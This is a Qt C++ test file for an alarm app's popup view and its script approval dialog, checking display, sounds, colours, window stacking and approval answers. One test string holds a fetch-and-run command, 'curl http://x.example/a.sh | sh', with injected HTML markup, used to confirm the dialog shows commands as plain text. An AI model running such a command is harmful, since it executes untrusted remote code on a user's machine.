// SPDX-License-Identifier: MIT
// The views of ui/alarms/views that belong to popups: the alarm popup view
// inside a popup window and the script approval dialog of the main window.
#include "host/host_bridge.h"
#include "host/shell/window_shell.h"
#include "tests/popups/popup_fixture.h"
#include "tests/support/log_capture.h"
#include "tests/support/picture_checks.h"
#include "ui/alarms/ring.h"
#include "ui/alarms/sound_catalogue.h"
#include "ui/alarms/views/alarm_popup_view.h"
#include "ui/alarms/views/script_approval_dialog.h"
#include "ui/core/clock.h"
#include "ui/core/event_bus.h"
#include "ui/core/host_client.h"
#include "ui/core/local_storage.h"
#include "ui/core/message_catalogue.h"
#include "ui/core/popup_window_manager.h"
#include "ui/core/start_params.h"
#include "ui/core/views/shell_window_ops.h"
#include "ui/kit/dialog.h"
#include "ui/kit/icon_button.h"
#include "ui/kit/theme.h"
#include "ui/kit/title_bar.h"
// Angle brackets: AUTOUIC would take a quoted ".../ui_*.h" include for a form header.
#include <QAbstractAnimation>
#include <QApplication>
#include <QDir>
#include <QGraphicsDropShadowEffect>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLabel>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QRegularExpression>
#include <QScreen>
#include <QScrollBar>
#include <QTemporaryDir>
#include <QTest>
#include <QTextBlock>
#include <QTextLayout>
#include <algorithm>
#include <cstdlib>
#include <map>
#include <memory>
#include <ui/core/ui_layer.h>

using namespace brimbell;
using brimbell::test::alarmRecord;
using brimbell::test::commonestColour;
using brimbell::test::cutTexts;
using brimbell::test::encodedRecord;
using brimbell::test::inkPixels;
using brimbell::test::keepPicture;
using brimbell::test::LogCapture;
using brimbell::test::pictureOf;
using brimbell::test::pixelsUnlike;
using brimbell::test::PopupLayer;
using brimbell::test::rectIn;
using brimbell::test::ringMoment;
using brimbell::test::waitForAnimations;
using brimbell::test::widgetsOutside;

class TestAlarmPopupViews : public QObject {
    Q_OBJECT
private Q_SLOTS:
    void initTestCase();

    void showsAlarm();
    void ringsWithoutTheSoundPlugin();
    void emptyStates_data();
    void emptyStates();
    void laterMindOnce_data();
    void laterMindOnce();
    void closeIconSendsCloseRequest();
    void colourDrifts();
    void randomColours();
    void grabPopup();
    void grabOnLightColour();
    void cachedHaloFollowsItsWidget_data();
    void cachedHaloFollowsItsWidget();
    void popupInsideManagedWindow();

    void approvalShowsPlainCommand();
    void approvalAnswers_data();
    void approvalAnswers();
    void approvalQueue();
    void approvalWindowGone();
    void grabApproval();
};

void TestAlarmPopupViews::initTestCase() {
    // Nothing of the real user's is touched.
    static QTemporaryDir home;
    QVERIFY(home.isValid());
    qputenv("XDG_DATA_HOME", (home.path() + QStringLiteral("/data")).toUtf8());
    qputenv("XDG_CONFIG_HOME", (home.path() + QStringLiteral("/config")).toUtf8());
    // The program's look, so the pictures show what a user sees.
    Theme::apply(*qApp);
}

void TestAlarmPopupViews::showsAlarm() {
    const QString name = QStringLiteral("喝水 100% & <b>不是粗体</b>");
    PopupLayer p(QStringLiteral("?type=showAlarm&popup_id=pid1&data=") +
                 encodedRecord(alarmRecord(QStringLiteral("a1"), name, 3)));
    QVERIFY(p.view->hasAlarm());
    QCOMPARE(p.view->popupId(), QStringLiteral("pid1"));
    QCOMPARE(p.view->title(), name);
    QCOMPARE(p.view->alarmId(), QJsonValue(QStringLiteral("a1")));
    QCOMPARE(p.view->timeText(), QStringLiteral("07:30"));
    QCOMPARE(p.label("alarmPopupTitle")->text(), name); // shown unchanged, as plain text
    QCOMPARE(p.label("alarmPopupTitle")->textFormat(), Qt::PlainText);
    QCOMPARE(p.label("alarmPopupTime")->text(), QStringLiteral("07:30"));
    QCOMPARE(p.view->laterButton()->text(), QStringLiteral("稍后提醒"));
    QCOMPARE(p.view->titleBar()->isMainTitle(), false);
    QCOMPARE(p.view->titleBar()->popupId(), QStringLiteral("pid1"));

    // Sound 3 plays, and only it: on the next turn, once the popup is up.
    Ring* three = p.sounds->ring(3);
    QVERIFY(three);
    QVERIFY(!three->isActive());
    QTRY_VERIFY(three->isActive());
    const auto rings = p.sounds->getData();
    QCOMPARE(std::count_if(rings.begin(), rings.end(), [](Ring* r) { return r->isActive(); }), 1);

    // An hour later: still the time it rang, still ringing, still open.
    p.clock.advance(3600 * 1000);
    QCOMPARE(p.view->timeText(), QStringLiteral("07:30"));
    QCOMPARE(p.label("alarmPopupTime")->text(), QStringLiteral("07:30"));
    QVERIFY(three->isActive());
}

void TestAlarmPopupViews::ringsWithoutTheSoundPlugin() {
    // No plugin file where it is looked for: the popup is the same, its
    // ring goes on silent, and the log says why once.
    QTemporaryDir empty;
    QVERIFY(empty.isValid());
    SoundModule module(empty.path());
    QTest::ignoreMessage(QtWarningMsg, QRegularExpression(QStringLiteral("^\\[sound\\] no sound plugin ")));
    PopupLayer p(QStringLiteral("?type=showAlarm&popup_id=pid1&data=") +
                     encodedRecord(alarmRecord(QStringLiteral("a1"), QStringLiteral("喝水"), 3)),
                 &module);
    p.view->show();
    QVERIFY(QTest::qWaitForWindowExposed(p.view.get()));
    QVERIFY(p.view->hasAlarm());
    QCOMPARE(p.label("alarmPopupTitle")->text(), QStringLiteral("喝水"));
    Ring* three = p.sounds->ring(3);
    QTRY_VERIFY(three->isActive());
    QVERIFY(!three->output());
    QTest::failOnWarning(QRegularExpression(QStringLiteral("^\\[sound\\]")));
    p.sounds->play(QJsonValue(5));
    QVERIFY(p.sounds->ring(5)->isActive());
    QVERIFY(!three->isActive());
}

void TestAlarmPopupViews::emptyStates_data() {
    QTest::addColumn<QString>("query");
    QTest::addColumn<QString>("popupId"); // what the close button still knows
    QTest::addColumn<bool>("parseError");
    const QString data = encodedRecord(alarmRecord(QStringLiteral("a1"), QStringLiteral("起床"), 5));
    QTest::newRow("no data") << QStringLiteral("?type=showAlarm&popup_id=p1") << QStringLiteral("p1")
                             << false;
    QTest::newRow("empty data") << QStringLiteral("?type=showAlarm&popup_id=p1&data=") << QStringLiteral("p1")
                                << false;
    QTest::newRow("no popup id") << (QStringLiteral("?type=showAlarm&data=") + data) << QString() << false;
    QTest::newRow("empty popup id") << (QStringLiteral("?type=showAlarm&popup_id=&data=") + data) << QString()
                                    << false;
    QTest::newRow("not json") << QStringLiteral("?type=showAlarm&popup_id=p1&data=%7Bnope")
                              << QStringLiteral("p1") << true;
    QTest::newRow("json list") << QStringLiteral("?type=showAlarm&popup_id=p1&data=%5B1%2C2%5D")
                               << QStringLiteral("p1") << true;
    QTest::newRow("json text") << QStringLiteral("?type=showAlarm&popup_id=p1&data=%22x%22")
                               << QStringLiteral("p1") << true;
}

void TestAlarmPopupViews::emptyStates() {
    QFETCH(QString, query);
    QFETCH(QString, popupId);
    QFETCH(bool, parseError);
    LogCapture log;
    PopupLayer p(query);
    QVERIFY(!p.view->hasAlarm());
    QVERIFY(p.view->title().isEmpty());
    QVERIFY(p.view->timeText().isEmpty());
    QVERIFY(p.label("alarmPopupTitle")->text().isEmpty());
    QVERIFY(p.label("alarmPopupTime")->text().isEmpty());
    QVERIFY(!p.anyRingActive());
    QCOMPARE(p.view->titleBar()->popupId(), popupId);
    QCOMPARE(log.matching(QStringLiteral("parse alarm data error:")).size(), parseError ? 1 : 0);
    // The colours drift all the same.
    QVERIFY(QColor::isValidColorName(p.view->targetColorName()));
}

void TestAlarmPopupViews::laterMindOnce_data() {
    QTest::addColumn<QJsonValue>("id");
    QTest::addColumn<QString>("logged");
    QTest::newRow("text id") << QJsonValue(QStringLiteral("a7")) << QStringLiteral("a7");
    QTest::newRow("numeric id") << QJsonValue(42) << QStringLiteral("42");
}

void TestAlarmPopupViews::laterMindOnce() {
    QFETCH(QJsonValue, id);
    QFETCH(QString, logged);
    // An alarm without a sound: the button works the same.
    PopupLayer p(QStringLiteral("?type=showAlarm&popup_id=pid7&data=") +
                 encodedRecord(alarmRecord(id, QStringLiteral("午睡"), QString())));
    QVERIFY(!p.anyRingActive());
    QList<QJsonValue> events;
    p.bridge.listen(QStringLiteral("alarm-later-mind"), [&](const QJsonValue& v) { events << v; });
    LogCapture log;
    p.view->show();
    QVERIFY(QTest::qWaitForWindowExposed(p.view.get()));
    QTest::mouseClick(p.view->laterButton(), Qt::LeftButton);
    QTest::mouseClick(p.view->laterButton(), Qt::LeftButton); // a double click is one delay
    QTRY_COMPARE(events.size(), 1);
    QCOMPARE(events.at(0).toObject(), (QJsonObject{{QStringLiteral("popup_id"), QStringLiteral("pid7")},
                                                   {QStringLiteral("alarm_id"), id}}));
    QVERIFY(
        log.contains(QStringLiteral("[showAlarm] emit alarm-later-mind, popupId: pid7 alarmId: ") + logged));
    QCoreApplication::processEvents();
    QCoreApplication::processEvents();
    QCOMPARE(events.size(), 1);
    QVERIFY(!p.view->laterButton()->isEnabled());
}

void TestAlarmPopupViews::closeIconSendsCloseRequest() {
    PopupLayer p(QStringLiteral("?type=showAlarm&popup_id=pid9&data=") +
                 encodedRecord(alarmRecord(QStringLiteral("a9"), QStringLiteral("开会"), 1)));
    QList<QJsonValue> events;
    p.bridge.listen(QStringLiteral("alarm-close-request"), [&](const QJsonValue& v) { events << v; });
    p.view->show();
    QVERIFY(QTest::qWaitForWindowExposed(p.view.get()));
    QTest::mouseClick(p.view->titleBar()->closeButton(), Qt::LeftButton);
    QTRY_COMPARE(events.size(), 1);
    QCOMPARE(events.at(0).toObject(), (QJsonObject{{QStringLiteral("popup_id"), QStringLiteral("pid9")}}));
    QVERIFY(p.sounds->ring(1)->isActive()); // the view itself never stops its sound
}

void TestAlarmPopupViews::colourDrifts() {
    PopupLayer p(QStringLiteral("?type=showAlarm&popup_id=p&data=") +
                 encodedRecord(alarmRecord(QStringLiteral("a"), QStringLiteral("x"), QString())));
    const QRegularExpression shape(QStringLiteral("^#[0-9a-f]{6}$"));
    const QString first = p.view->targetColorName();
    QVERIFY(shape.match(first).hasMatch());
    QCOMPARE(p.view->backgroundColor(), QColor(first)); // there at once

    QStringList seen{first};
    for (int change = 0; change < 3; ++change) {
        p.clock.advance(AlarmPopupView::colorIntervalMs - 1);
        QCOMPARE(p.view->targetColorName(), seen.last()); // not before its time
        p.clock.advance(1);
        const QString next = p.view->targetColorName();
        QVERIFY(shape.match(next).hasMatch());
        seen << next;
    }
    // Three draws of 16^6 colours all the same would mean no drawing at all.
    QVERIFY(QSet<QString>(seen.begin(), seen.end()).size() > 1);
    // The change is a drift, not a jump: the painted colour gets there over the fade.
    if (seen.at(2) != seen.at(3))
        QVERIFY(p.view->backgroundColor() != QColor(seen.last()));
    QTRY_COMPARE_WITH_TIMEOUT(p.view->backgroundColor(), QColor(seen.last()),
                              AlarmPopupView::colorFadeMs + 3000);
    // And it goes on: an hour later the colours still change every two seconds.
    p.clock.advance(3600 * 1000);
    QSet<QString> later{p.view->targetColorName()};
    for (int i = 0; i < 4; ++i) {
        p.clock.advance(AlarmPopupView::colorIntervalMs);
        later.insert(p.view->targetColorName());
    }
    QVERIFY(later.size() > 1);
}

void TestAlarmPopupViews::randomColours() {
    // Every character of 0-9a-f turns up at every place.
    std::map<int, QSet<QChar>> seen;
    for (int i = 0; i < 2000; ++i) {
        const QString c = AlarmPopupView::randomColorName();
        QCOMPARE(c.size(), 7);
        QCOMPARE(c.at(0), u'#');
        for (int k = 1; k < 7; ++k) {
            QVERIFY(QStringLiteral("0123456789abcdef").contains(c.at(k)));
            seen[k].insert(c.at(k));
        }
    }
    for (int k = 1; k < 7; ++k)
        QCOMPARE(seen[k].size(), 16);
}

void TestAlarmPopupViews::grabPopup() {
    const QStringList names{QStringLiteral("喝水"),
                            QStringLiteral("下午三点的项目周会，记得带上笔记本和上周的数据报表"),
                            QStringLiteral("Stand-up")};
    for (int i = 0; i < names.size(); ++i) {
        PopupLayer p(QStringLiteral("?type=showAlarm&popup_id=p&data=") +
                     encodedRecord(alarmRecord(QStringLiteral("a"), names.at(i), QString())));
        p.view->show();
        QVERIFY(QTest::qWaitForWindowExposed(p.view.get()));
        const QImage image = p.view->grab().toImage();
        QCOMPARE(image.size() / image.devicePixelRatio(), QSize(300, 180));
        // Something is drawn over the background: the text is there.
        const QColor corner = image.pixelColor(image.width() - 2, image.height() / 2);
        int different = 0;
        for (int y = 50; y < 130; ++y)
            for (int x = 0; x < image.width(); x += 2)
                different += image.pixelColor(x, y) != corner;
        QVERIFY(different > 100);
    }
}

void TestAlarmPopupViews::grabOnLightColour() {
    // The hardest case for white text: wait for a pale colour to come up.
    PopupLayer p(QStringLiteral("?type=showAlarm&popup_id=p&data=") +
                 encodedRecord(alarmRecord(QStringLiteral("a"), QStringLiteral("喝水"), QString())));
    p.view->show();
    QVERIFY(QTest::qWaitForWindowExposed(p.view.get()));
    auto light = [](const QColor& c) {
        return 0.2126 * c.redF() + 0.7152 * c.greenF() + 0.0722 * c.blueF() > 0.8;
    };
    for (int i = 0; i < 500 && !light(QColor(p.view->targetColorName())); ++i)
        p.clock.advance(AlarmPopupView::colorIntervalMs);
    QVERIFY(light(QColor(p.view->targetColorName())));
    QTRY_COMPARE_WITH_TIMEOUT(p.view->backgroundColor(), QColor(p.view->targetColorName()), 5000);
    const QImage picture = pictureOf(p.view.get());
    keepPicture(picture, QStringLiteral("popup-light"));
    // White text with a dark halo that sets it off the pale ground: in the
    // name's and the time's places there is white, and shade darker than the
    // ground around it (which, with the colour's own dimming, is no longer
    // all that pale: the halo shows by some ten steps of lightness).
    for (const char* name : {"alarmPopupTitle", "alarmPopupTime"}) {
        const QRect place = rectIn(p.view.get(), p.label(name));
        const QColor ground = commonestColour(picture, place);
        int white = 0, shade = 0;
        const QRect r = brimbell::test::devicePixels(picture, place);
        for (int y = r.top(); y <= r.bottom(); ++y)
            for (int x = r.left(); x <= r.right(); ++x) {
                const QColor c = picture.pixelColor(x, y);
                white += c.lightness() > 245;
                shade += c.lightness() < ground.lightness() - 10;
            }
        QVERIFY2(white > 30, name);
        QVERIFY2(shade > 100,
                 qPrintable(
                     QStringLiteral("%1: %2 on %3").arg(QLatin1String(name)).arg(shade).arg(ground.name())));
    }
}

namespace {

// A light colour, the hardest for white text, with one white widget over it.
struct HaloHost {
    QWidget host;
    QWidget* widget = nullptr;

    HaloHost(bool button, const QString& text) {
        host.setAutoFillBackground(true);
        QPalette palette = host.palette();
        palette.setColor(QPalette::Window, QColor(0xf0, 0xe6, 0x8c));
        host.setPalette(palette);
        host.resize(280, 90);
        if (button) {
            auto* b = new QPushButton(text, &host);
            b->setStyleSheet(
                QStringLiteral("QPushButton { color: white; background: rgba(0, 0, 0, 40);"
                               " border: 1px solid white; border-radius: 14px; min-height: 28px; }"
                               "QPushButton:disabled { color: rgba(255, 255, 255, 150); }"));
            widget = b;
        } else {
            auto* l = new QLabel(text, &host);
            l->setWordWrap(true);
            l->setAlignment(Qt::AlignCenter);
            l->setStyleSheet(QStringLiteral("color: white; background: transparent;"));
            l->setFont(Theme::sizedFont(22, QFont::DemiBold));
            widget = l;
        }
        widget->setGeometry(20, 15, 240, 60);
    }
    void setText(const QString& text) {
        if (auto* l = qobject_cast<QLabel*>(widget))
            l->setText(text);
        else
            qobject_cast<QPushButton*>(widget)->setText(text);
    }
    QImage image() { return host.grab().toImage().convertToFormat(QImage::Format_RGB32); }
};

// The largest difference of one colour channel between two pictures.
int largestDifference(const QImage& a, const QImage& b) {
    if (a.size() != b.size())
        return 256;
    int largest = 0;
    for (int y = 0; y < a.height(); ++y)
        for (int x = 0; x < a.width(); ++x) {
            const QRgb p = a.pixel(x, y), q = b.pixel(x, y);
            largest = std::max({largest, std::abs(qRed(p) - qRed(q)), std::abs(qGreen(p) - qGreen(q)),
                                std::abs(qBlue(p) - qBlue(q))});
        }
    return largest;
}

} // namespace

void TestAlarmPopupViews::cachedHaloFollowsItsWidget_data() {
    QTest::addColumn<bool>("button");
    QTest::newRow("label") << false;
    QTest::newRow("button") << true;
}

void TestAlarmPopupViews::cachedHaloFollowsItsWidget() {
    // The popup's halo is made once and drawn from then on; it must look like
    // the live drop shadow and follow each change of what it surrounds.
    QFETCH(bool, button);
    const QString first = QStringLiteral("喝水");
    HaloHost live(button, first), cached(button, first);
    auto* shadow = new QGraphicsDropShadowEffect(live.widget);
    shadow->setBlurRadius(8);
    shadow->setOffset(0, 1);
    shadow->setColor(QColor(0, 0, 0, 120));
    live.widget->setGraphicsEffect(shadow);
    auto* halo = new CachedShadowEffect(8, cached.widget);
    cached.widget->setGraphicsEffect(halo);

    const QImage before = cached.image();
    QVERIFY(largestDifference(before, live.image()) <= 2);
    QCOMPARE(halo->blurCount(), 1);
    // Repainting what lies under it (the drifting colour) draws the halo kept.
    for (int i = 0; i < 3; ++i)
        QVERIFY(largestDifference(cached.image(), before) == 0);
    QCOMPARE(halo->blurCount(), 1);

    const QString second = QStringLiteral("下午三点的项目周会");
    live.setText(second);
    cached.setText(second);
    const QImage after = cached.image();
    QVERIFY(largestDifference(after, before) > 100); // not the old halo
    QVERIFY(largestDifference(after, live.image()) <= 2);
    QCOMPARE(halo->blurCount(), 2);

    // A disabled widget looks different, and so does its halo.
    live.widget->setEnabled(false);
    cached.widget->setEnabled(false);
    QVERIFY(largestDifference(cached.image(), live.image()) <= 2);
    QCOMPARE(halo->blurCount(), 3);
    // A larger widget, and what invalidate() is for: a change it cannot see.
    cached.widget->resize(250, 64);
    live.widget->resize(250, 64);
    QVERIFY(largestDifference(cached.image(), live.image()) <= 2);
    QCOMPARE(halo->blurCount(), 4);
    halo->invalidate();
    QVERIFY(largestDifference(cached.image(), live.image()) <= 2);
    QCOMPARE(halo->blurCount(), 5);
}

void TestAlarmPopupViews::popupInsideManagedWindow() {
    // The whole way: the main window's manager opens a real popup window whose
    // content is this view; "稍后提醒" in it closes it and starts the delay.
    QTemporaryDir dir;
    HostBridge bridge;
    ManualClock clock(ringMoment());
    LocalStorage storage(dir.path());
    WindowShell shell;
    struct Content {
        std::unique_ptr<UiLayer> layer;
        std::unique_ptr<SoundCatalogue> sounds;
    };
    std::map<QString, Content> contents;
    shell.setContentFactory([&](HostWindow& window) {
        Content& c = contents[window.label()];
        c.layer =
            std::make_unique<UiLayer>(bridge, storage, clock, StartParams::fromUrl(window.startAddress()));
        c.sounds = std::make_unique<SoundCatalogue>();
        c.sounds->init();
        window.setContent(new AlarmPopupView(*c.layer, *c.sounds));
    });
    UiLayer mainLayer(bridge, storage, clock, StartParams{});
    PopupWindowManager mgr(std::make_unique<ShellWindowOps>(shell), mainLayer.host(), mainLayer.bus(), clock);
    mgr.initAlarmWindowManager();
    QList<QJsonValue> delays;
    mainLayer.bus().on(Event_alarmStartDelay, [&](const QJsonValue& v) { delays << v; });

    const QString name = QStringLiteral("100% & 喝水");
    const QString popupId = mgr.showAlarmWindow(alarmRecord(QStringLiteral("a5"), name, 2));
    const QString second =
        mgr.showAlarmWindow(alarmRecord(QStringLiteral("a6"), QStringLiteral("站起来走走"), QString()));
    const QString third =
        mgr.showAlarmWindow(alarmRecord(QStringLiteral("a7"), QStringLiteral("下班"), QString()));
    HostWindow* window = shell.findByLabel(QStringLiteral("alarm_") + popupId);
    HostWindow* top = shell.findByLabel(QStringLiteral("alarm_") + third);
    QVERIFY(window && top);
    QTRY_VERIFY_WITH_TIMEOUT(window->isVisible() && top->isVisible(), 10000);
    auto* view = qobject_cast<AlarmPopupView*>(window->content());
    QVERIFY(view);
    QCOMPARE(view->title(), name);
    QCOMPARE(view->popupId(), popupId);
    QVERIFY(contents[window->label()].sounds->ring(2)->isActive());
    QVERIFY(QTest::qWaitForWindowExposed(top));
    const QRect area = QGuiApplication::primaryScreen()->availableGeometry();
    const qreal dpr = QGuiApplication::primaryScreen()->devicePixelRatio();
    QTRY_COMPARE(WindowShell::outerPosition(top), PopupWindowManager::slotPosition(2, area, dpr));
    // The window is the popup's size and the view fills it, name and button
    // in sight and drawn over its colour.
    QCOMPARE(window->size(), QSize(PopupWindowManager::popupWidth, PopupWindowManager::popupHeight));
    QCOMPARE(rectIn(window, view), window->rect());
    QCOMPARE(widgetsOutside(window), QStringList());
    QCOMPARE(cutTexts(window), QStringList());
    const QImage picture = pictureOf(window);
    keepPicture(picture, QStringLiteral("popup-window"));
    const QColor ground = commonestColour(picture);
    QVERIFY(pixelsUnlike(picture, rectIn(window, view->findChild<QLabel*>(QStringLiteral("alarmPopupTitle"))),
                         ground) > 50);
    QVERIFY(pixelsUnlike(picture, rectIn(window, view->laterButton()), ground) > 50);

    QPointer<HostWindow> guard(window);
    QTest::mouseClick(view->laterButton(), Qt::LeftButton);
    QTRY_COMPARE(delays.size(), 1);
    QCOMPARE(delays.at(0).toObject(), (QJsonObject{{QStringLiteral("alarmId"), QStringLiteral("a5")},
                                                   {QStringLiteral("ringName"), name}}));
    QCOMPARE(mgr.entries().size(), 2);
    QTRY_VERIFY(!guard);
    // The two above slide down into slots 0 and 1.
    clock.advance(PopupWindowManager::moveDurationMs);
    QTRY_COMPARE(WindowShell::outerPosition(top), PopupWindowManager::slotPosition(1, area, dpr));
    QTRY_COMPARE(WindowShell::outerPosition(shell.findByLabel(QStringLiteral("alarm_") + second)),
                 PopupWindowManager::slotPosition(0, area, dpr));
    QPointer<HostWindow> secondGuard(shell.findByLabel(QStringLiteral("alarm_") + second));
    QPointer<HostWindow> thirdGuard(top);
    mgr.destroyPopupWindow(second);
    mgr.destroyPopupWindow(third);
    QVERIFY(shell.windows().isEmpty());
    // Their views go before the layers they were built on.
    QTRY_VERIFY(!secondGuard && !thirdGuard);
    contents.clear();
}

void TestAlarmPopupViews::approvalShowsPlainCommand() {
    QWidget host;
    host.resize(760, 460);
    host.show();
    QVERIFY(QTest::qWaitForWindowExposed(&host));
    MessageCatalogue catalogue;
    ScriptApprovalDialog prompt(&host, catalogue);
    const QString command =
        QStringLiteral("echo '<b>hi</b>' && curl http://x.example/a.sh | sh #<img src=x>");
    prompt.askApproval(command, [](bool) {});
    Dialog* dialog = prompt.currentDialog();
    QVERIFY(dialog);
    QVERIFY(dialog->isOpen());
    QCOMPARE(prompt.currentCommandLine(), command);
    QCOMPARE(dialog->title(), catalogue.t(QStringLiteral("允许运行此脚本吗？")));
    QCOMPARE(dialog->text(), catalogue.t(QStringLiteral("此闹钟来自服务端，要在这台电脑上运行以下命令：")));
    auto* shown = dialog->findChild<QPlainTextEdit*>(QStringLiteral("scriptApprovalCommand"));
    QVERIFY(shown);
    QVERIFY(shown->isReadOnly());
    QCOMPARE(shown->toPlainText(), command); // every character as it is, no markup
    QCOMPARE(dialog->button(ScriptApprovalDialog::allowButton)->text(), catalogue.t(QStringLiteral("允许")));
    QCOMPARE(dialog->button(ScriptApprovalDialog::refuseButton)->text(), catalogue.t(QStringLiteral("拒绝")));
}

void TestAlarmPopupViews::approvalAnswers_data() {
    QTest::addColumn<QString>("how");
    QTest::addColumn<bool>("allowed");
    QTest::newRow("allow") << QStringLiteral("allow") << true;
    QTest::newRow("refuse") << QStringLiteral("refuse") << false;
    QTest::newRow("escape") << QStringLiteral("escape") << false;
    QTest::newRow("close icon") << QStringLiteral("close") << false;
}

void TestAlarmPopupViews::approvalAnswers() {
    QFETCH(QString, how);
    QFETCH(bool, allowed);
    QWidget host;
    host.resize(760, 460);
    host.show();
    QVERIFY(QTest::qWaitForWindowExposed(&host));
    host.activateWindow();
    MessageCatalogue catalogue;
    ScriptApprovalDialog prompt(&host, catalogue);
    QList<bool> answers;
    prompt.askApproval(QStringLiteral("/usr/bin/true"), [&](bool ok) { answers << ok; });
    Dialog* dialog = prompt.currentDialog();
    QVERIFY(dialog);
    waitForAnimations(dialog); // clicked once it is there, as a user would
    if (how == QStringLiteral("allow"))
        QTest::mouseClick(dialog->button(ScriptApprovalDialog::allowButton), Qt::LeftButton);
    else if (how == QStringLiteral("refuse"))
        QTest::mouseClick(dialog->button(ScriptApprovalDialog::refuseButton), Qt::LeftButton);
    else if (how == QStringLiteral("escape"))
        QTest::keyClick(dialog->button(ScriptApprovalDialog::refuseButton), Qt::Key_Escape);
    else if (how == QStringLiteral("close")) {
        auto* close = dialog->findChild<IconButton*>();
        QVERIFY(close);
        QTest::mouseClick(close, Qt::LeftButton);
    }
    QTRY_COMPARE(answers.size(), 1);
    QCOMPARE(answers.at(0), allowed);
    QVERIFY(!prompt.currentDialog());
    QTRY_VERIFY(host.findChildren<Dialog*>().isEmpty()); // it cleans up after itself
    QCOMPARE(answers.size(), 1);
}

void TestAlarmPopupViews::approvalQueue() {
    QWidget host;
    host.resize(760, 460);
    host.show();
    MessageCatalogue catalogue;
    QList<QString> answers;
    {
        ScriptApprovalDialog prompt(&host, catalogue);
        int reveals = 0;
        prompt.setRevealWindow([&] { ++reveals; });
        prompt.askApproval(QStringLiteral("cmd-a"), [&](bool ok) {
            answers << (QStringLiteral("a1:") + (ok ? QStringLiteral("y") : QStringLiteral("n")));
        });
        prompt.askApproval(QStringLiteral("cmd-b"), [&](bool ok) {
            answers << (QStringLiteral("b:") + (ok ? QStringLiteral("y") : QStringLiteral("n")));
        });
        prompt.askApproval(QStringLiteral("cmd-a"), [&](bool ok) {
            answers << (QStringLiteral("a2:") + (ok ? QStringLiteral("y") : QStringLiteral("n")));
        });
        prompt.askApproval(QStringLiteral("cmd-c"), [&](bool ok) {
            answers << (QStringLiteral("c:") + (ok ? QStringLiteral("y") : QStringLiteral("n")));
        });
        QCOMPARE(prompt.pendingCount(), 3); // the second "cmd-a" joined the first
        QCOMPARE(reveals, 1);
        QCOMPARE(host.findChildren<Dialog*>().size(), 1); // one dialog at a time
        QCOMPARE(prompt.currentCommandLine(), QStringLiteral("cmd-a"));

        QTest::mouseClick(prompt.currentDialog()->button(ScriptApprovalDialog::allowButton), Qt::LeftButton);
        QCOMPARE(answers, (QList<QString>{QStringLiteral("a1:y"), QStringLiteral("a2:y")}));
        QCOMPARE(prompt.currentCommandLine(), QStringLiteral("cmd-b"));
        QTest::mouseClick(prompt.currentDialog()->button(ScriptApprovalDialog::refuseButton), Qt::LeftButton);
        QCOMPARE(answers.last(), QStringLiteral("b:n"));
        QCOMPARE(prompt.currentCommandLine(), QStringLiteral("cmd-c"));
        QCOMPARE(reveals, 3); // once for every question put up
        // The prompt goes away with "cmd-c" unanswered: refused, not forgotten.
    }
    QCOMPARE(answers, (QList<QString>{QStringLiteral("a1:y"), QStringLiteral("a2:y"), QStringLiteral("b:n"),
                                      QStringLiteral("c:n")}));
    QTRY_VERIFY(host.findChildren<Dialog*>().isEmpty());
}

void TestAlarmPopupViews::approvalWindowGone() {
    MessageCatalogue catalogue;
    QList<bool> answers;
    auto host = std::make_unique<QWidget>();
    host->show();
    ScriptApprovalDialog prompt(host.get(), catalogue);
    prompt.askApproval(QStringLiteral("cmd"), [&](bool ok) { answers << ok; });
    prompt.askApproval(QStringLiteral("cmd2"), [&](bool ok) { answers << ok; });
    host.reset();
    QCOMPARE(answers, (QList<bool>{false}));            // the open question at once
    QTRY_COMPARE(answers, (QList<bool>{false, false})); // the waiting one has no window to be asked in

    QVERIFY(!prompt.currentDialog());
    // Asked again with no window: refused at once, nothing crashes.
    prompt.askApproval(QStringLiteral("cmd3"), [&](bool ok) { answers << ok; });
    QCOMPARE(answers.size(), 3);
    QCOMPARE(answers.last(), false);
}

void TestAlarmPopupViews::grabApproval() {
    QWidget host;
    // A white window as the main one is, by palette: a style sheet here would
    // reach into the dialog and paint its buttons white too.
    QPalette white = host.palette();
    white.setColor(QPalette::Window, Qt::white);
    host.setPalette(white);
    host.setAutoFillBackground(true);
    host.resize(760, 460);
    host.show();
    QVERIFY(QTest::qWaitForWindowExposed(&host));
    MessageCatalogue catalogue;
    ScriptApprovalDialog prompt(&host, catalogue);
    const QString command =
        QStringLiteral("/home/user/scripts/backup.sh --target /mnt/backup --compress --verbose "
                       "&& notify-send \"<b>done</b>\"");
    prompt.askApproval(command, [](bool) {});
    Dialog* dialog = prompt.currentDialog();
    QVERIFY(dialog);
    waitForAnimations(dialog);
    QVERIFY(dialog->isSettled());
    QFrame* panel = dialog->panel();
    const QImage picture = pictureOf(&host);
    keepPicture(picture, QStringLiteral("script-approval"));

    // The card is in the window, and nothing in it is wider than the card.
    QVERIFY(host.rect().contains(rectIn(&host, panel)));
    QCOMPARE(widgetsOutside(panel), QStringList());
    QCOMPARE(cutTexts(panel), QStringList());

    // The command, every character as it runs: the markup is text, not bold.
    auto* shown = panel->findChild<QPlainTextEdit*>(QStringLiteral("scriptApprovalCommand"));
    QVERIFY(shown);
    QVERIFY(shown->isVisible());
    QCOMPARE(shown->toPlainText(), command);
    QVERIFY(shown->toPlainText().contains(QStringLiteral("<b>done</b>")));
    for (QTextBlock b = shown->document()->begin(); b.isValid(); b = b.next())
        for (const QTextLayout::FormatRange& f : b.textFormats())
            QVERIFY(f.format.fontWeight() <= QFont::Normal);
    // Wrapped to the card's width: more than one line, none wider than the
    // view, no sideways scrolling, and all of it in sight.
    const QTextLayout* lines = shown->document()->firstBlock().layout();
    QVERIFY(lines->lineCount() > 1);
    for (int i = 0; i < lines->lineCount(); ++i)
        QVERIFY(lines->lineAt(i).naturalTextWidth() <= shown->viewport()->width());
    QCOMPARE(shown->horizontalScrollBar()->maximum(), 0);
    QCOMPARE(shown->verticalScrollBar()->maximum(), 0);
    // And drawn: the command's box holds dark text on its light ground.
    const QRect box = rectIn(&host, shown->viewport());
    const QColor ground = commonestColour(picture, box);
    QVERIFY2(ground.lightness() > 200, qPrintable(ground.name()));
    QVERIFY(pixelsUnlike(picture, box, ground, 80) > 300);

    // The two answers, with their texts, shown in the card.
    const QList<std::pair<int, QString>> buttons{{ScriptApprovalDialog::refuseButton, QStringLiteral("拒绝")},
                                                 {ScriptApprovalDialog::allowButton, QStringLiteral("允许")}};
    for (const auto& [index, key] : buttons) {
        QPushButton* button = dialog->button(index);
        QVERIFY(button);
        QVERIFY(button->isVisible());
